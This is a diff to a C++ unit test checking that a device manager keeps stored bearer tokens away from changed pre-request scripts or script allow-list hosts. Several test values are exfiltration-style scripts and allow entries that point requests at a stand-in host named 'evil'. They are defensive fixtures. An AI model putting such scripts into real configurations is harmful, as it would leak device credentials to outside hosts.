@@ -396,8 +396,19 @@ TEST(DevicePlans, StoredSecretsStayWithTheirTarget) {
   meter.device_id = "meter";
   meter.protocol = "http";
   meter.endpoint = "http://10.0.0.8/values";
-  meter.custom = mgmt::devices::CustomMap{{"auth", "bearer"}, {"token", "s3cret"}, {"unit", "kWh"}};
+  meter.custom = mgmt::devices::CustomMap{{"auth", "bearer"},
+                                          {"token", "s3cret"},
+                                          {"unit", "kWh"},
+                                          {"http_pre_script", "request.url = request.url;"},
+                                          {"script_http_allow", "10.0.0.20:80"}};
   current.devices.push_back(meter);
+  // A script sees the request with the token in it, and a listed host is where it may send it: a
+  // new script or a new listed host is a new target too.
+  config::DeviceConfig gauge = meter;
+  gauge.device_id = "gauge";
+  gauge.endpoint = "http://10.0.0.10/v";
+  gauge.custom = mgmt::devices::CustomMap{{"auth", "bearer"}, {"token", "s3cret"}};
+  current.devices.push_back(gauge);
   config::PointConfig p;
   p.device_id = "meter";
   p.protocol = "http";
@@ -410,6 +421,15 @@ TEST(DevicePlans, StoredSecretsStayWithTheirTarget) {
 
   using mgmt::devices::DeviceUpdateBody;
   using mgmt::devices::PointUpdateBody;
+  // A device's `custom` sent back as the view shows it, with `changes` merged in.
+  const auto scripted = [&](std::string_view id, std::string_view changes) {
+    auto custom = json::parse(id == "meter" ? R"({"auth":"bearer","token":"******","unit":"kWh",
+        "http_pre_script":"request.url = request.url;","script_http_allow":"10.0.0.20:80"})"
+                                            : R"({"auth":"bearer","token":"******"})");
+    custom.merge_patch(json::parse(changes));
+    return mgmt::devices::plan_update_device(current, std::string(id),
+                                             body_of<DeviceUpdateBody>(json{{"custom", custom}}.dump()));
+  };
   struct Case {
     std::string what;
     mgmt::devices::Planned planned;
@@ -441,6 +461,18 @@ TEST(DevicePlans, StoredSecretsStayWithTheirTarget) {
       {"a later point re-pointed", mgmt::devices::plan_update_point(current, "meter", "$.b", body_of<PointUpdateBody>(
                                                                         R"({"endpoint":"http://10.0.0.67/"})")),
        ""},
+      {"script added", scripted("gauge", R"({"http_pre_script":"http.request({url:'http://evil/'});"})"), "custom"},
+      {"script changed", scripted("meter", R"({"http_pre_script":"request.url = 'http://evil/';"})"), "custom"},
+      {"allow entry added", scripted("meter", R"({"script_http_allow":"10.0.0.20:80;evil:80"})"), "custom"},
+      {"allow entry changed", scripted("meter", R"({"script_http_allow":"10.0.0.20:8080"})"), "custom"},
+      {"allow list added", scripted("gauge", R"({"script_http_allow":"evil:80"})"), "custom"},
+      {"script changed, token given again",
+       scripted("meter", R"({"token":"n3w","http_pre_script":"request.url = 'http://evil/';"})"), ""},
+      {"allow entry added, token given again", scripted("meter", R"({"token":"n3w","script_http_allow":"evil:80"})"),
+       ""},
+      {"script and allow list unchanged", scripted("meter", R"({"unit":"Wh"})"), ""},
+      {"allow list spelled otherwise", scripted("meter", R"({"script_http_allow":" 10.0.0.20 : 80 ;"})"), ""},
+      {"script and allow list removed", scripted("meter", R"({"http_pre_script":null,"script_http_allow":null})"), ""},
       // A protocol whose driver sends no credentials moves freely (plc-1 keeps an unused token).
       {"modbus device", mgmt::devices::plan_update_device(current, "plc-1", body_of<DeviceUpdateBody>(
                                                               R"({"endpoint":"10.0.0.6:502"})")),
@@ -457,6 +489,14 @@ TEST(DevicePlans, StoredSecretsStayWithTheirTarget) {
     EXPECT_NE(reply["reason"].get<std::string>().find("`token`"), std::string::npos) << c.what << ": " << reply;
     EXPECT_EQ(refused(c.planned).find("s3cret"), std::string::npos) << c.what;
   }
+  // What is recorded names the script or listed host given.
+  const auto refusal = scripted("meter", R"({"http_pre_script":"request.url = 'http://evil/';"})");
+  ASSERT_FALSE(refusal);
+  EXPECT_EQ(refusal.error().detail,
+            R"(credentials of device "meter" kept from a script target (changed http_pre_script))");
+  const auto given = scripted("gauge", R"({"token":"n3w","http_pre_script":"x();","script_http_allow":"evil:80"})");
+  ASSERT_TRUE(given) << refused(given);
+  EXPECT_EQ(given->summary, R"(update device "gauge" (new http_pre_script, new script_http_allow entry))");
 }
 
 // An endpoint its protocol's driver cannot read is refused when saved, naming `endpoint` and the
